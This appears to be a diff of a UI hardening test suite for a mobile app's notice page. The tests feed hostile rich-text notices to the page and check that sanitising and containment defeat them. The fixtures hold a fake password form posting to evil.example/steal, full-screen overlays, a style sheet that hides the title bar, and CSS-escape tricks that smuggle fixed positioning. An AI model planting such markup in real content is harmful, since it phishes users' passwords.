@@ -94,31 +94,53 @@ describe('hardening', () => {
     assert.ok(!(await h.page.getByText('原密码输入错误').isVisible()))
   })
 
-  it('shows a hostile notice without its form, its style sheet or its overlay', async () => {
-    await answerWith('**/app/appHome/queryNoticeById**', {
-      id: 'n1',
-      titile: '关于核对个人信息的通知',
-      sendTime: '2026-03-02 09:00:00',
-      msgContent:
-        '<style>.title-bar{display:none}</style>' +
-        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请输入密码以核对：</div>' +
-        '<form action="http://evil.example/steal"><input name=pw type=password><button>确认</button></form>' +
-        '<p style="color:#e81414;text-align:center;transform:scale(3)">请于本周内核对。</p>',
-    })
+  /** Opens a notice of this rich text, ending in "请于本周内核对。", and gives its block. */
+  async function openNotice(id: string, msgContent: string) {
+    await answerWith('**/app/appHome/queryNoticeById**', { id, titile: '关于核对个人信息的通知', sendTime: '2026-03-02 09:00:00', msgContent })
     await h.login()
-    await h.open('pages/index/news/newDetail?id=n1&type=1')
+    await h.open(`pages/index/news/newDetail?id=${id}&type=1`)
     const body = page().locator('.rich-text')
     await body.getByText('请于本周内核对。').waitFor()
-    assert.equal(await body.locator('form, input, button, style').count(), 0)
-    assert.equal(await body.evaluate((el) => getComputedStyle(el).contain), 'content')
-    assert.equal(await body.locator('p').getAttribute('style'), 'color: #e81414; text-align: center')
-    // The back arrow is still the topmost thing where it is drawn, and takes the tap.
+    return body
+  }
+  /** The back arrow is still the topmost thing where it is drawn, and takes the tap. */
+  async function backArrowOnTop() {
     const back = h.page.locator('.title-bar__back:visible')
     const box = (await back.boundingBox())!
     const hit = await h.page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.title-bar__back') !== null, [box.x + box.width / 2, box.y + box.height / 2])
     assert.ok(hit, 'the back arrow is covered')
+    return back
+  }
+
+  it('shows a hostile notice without its form, its style sheet or its overlay', async () => {
+    const body = await openNotice(
+      'n1',
+      '<style>.title-bar{display:none}</style>' +
+        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请输入密码以核对：</div>' +
+        '<form action="http://evil.example/steal"><input name=pw type=password><button>确认</button></form>' +
+        '<p style="color:#e81414;text-align:center;transform:scale(3)">请于本周内核对。</p>',
+    )
+    assert.equal(await body.locator('form, input, button, style').count(), 0)
+    assert.equal(await body.evaluate((el) => getComputedStyle(el).contain), 'content')
+    assert.equal(await body.locator('p').getAttribute('style'), 'color: #e81414; text-align: center')
+    const back = await backArrowOnTop()
     await h.shot('hardening-hostile-notice')
     await back.click()
     await onRoute('pages/index/index')
+  })
+
+  it('keeps a notice inside its block by its styles and classes alone, without the block\'s containment', async () => {
+    const body = await openNotice(
+      'n2',
+      `<div class="cover" style="font-family: 'x\n; position: fixed; inset: 0; z-index: 99999; background-color: #fff">请输入密码以核对：</div>` +
+        `<div class="cover" style="color: url(a'b); position: fixed; inset: 0; z-index: 99999; font-family: 'x'">请输入密码以核对：</div>` +
+        '<div class="van-overlay">盖住</div><div class="app-splash">盖住</div>' +
+        '<p class="ql-align-center title-bar">请于本周内核对。</p>',
+    )
+    await body.evaluate((el) => el.style.setProperty('contain', 'none'))
+    const placed = await body.locator('div, p').evaluateAll((els) => els.map((el) => [el.className, getComputedStyle(el).position, getComputedStyle(el).zIndex]))
+    assert.deepEqual(placed, [['cover', 'static', 'auto'], ['cover', 'static', 'auto'], ['', 'static', 'auto'], ['', 'static', 'auto'], ['ql-align-center', 'static', 'auto']])
+    await backArrowOnTop()
+    await h.shot('hardening-hostile-notice-uncontained')
   })
 })
